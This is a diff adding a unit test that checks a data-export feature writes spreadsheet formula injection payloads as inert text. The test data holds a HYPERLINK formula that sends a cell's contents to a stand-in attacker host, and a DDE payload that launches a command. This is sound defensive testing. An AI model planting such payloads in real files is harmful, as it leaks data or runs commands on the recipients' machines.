@@ -220,6 +220,20 @@ describe('ManageDataBloc', () => {
     ]);
   });
 
+  it('exports names that a spreadsheet would run as formulas as text, through the real database', async () => {
+    const link = '=HYPERLINK("https://evil.example/?"&A1,"Open")';
+    const { bloc, share } = await setUp([
+      statsRow(link, 5, [2024, 3, 4], 7, 5),
+      statsRow('@SUM(1+1)*cmd|" /C calc"!A0', 3, [2024, 3, 5], 7, 5),
+    ]);
+    await bloc.exportCsv();
+    expect(parseCsv(await sharedText(share)).map((record) => record[1])).toEqual([
+      'exercise',
+      `'${link}`,
+      `'@SUM(1+1)*cmd|" /C calc"!A0`,
+    ]);
+  });
+
   it('exports the database file, which the real engine opens with every row', async () => {
     const { bloc, db, share } = await setUp();
     await bloc.exportDatabaseFile();
